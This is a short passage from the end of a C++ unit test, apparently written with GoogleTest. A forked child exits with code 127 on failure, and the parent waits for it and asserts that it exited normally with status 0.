        _exit(127);
    }
    int status = 0;
    ASSERT_EQ(waitpid(pid, &status, 0), pid);
    ASSERT_TRUE(WIFEXITED(status));
    EXPECT_EQ(WEXITSTATUS(status), 0);
}

}  // namespace
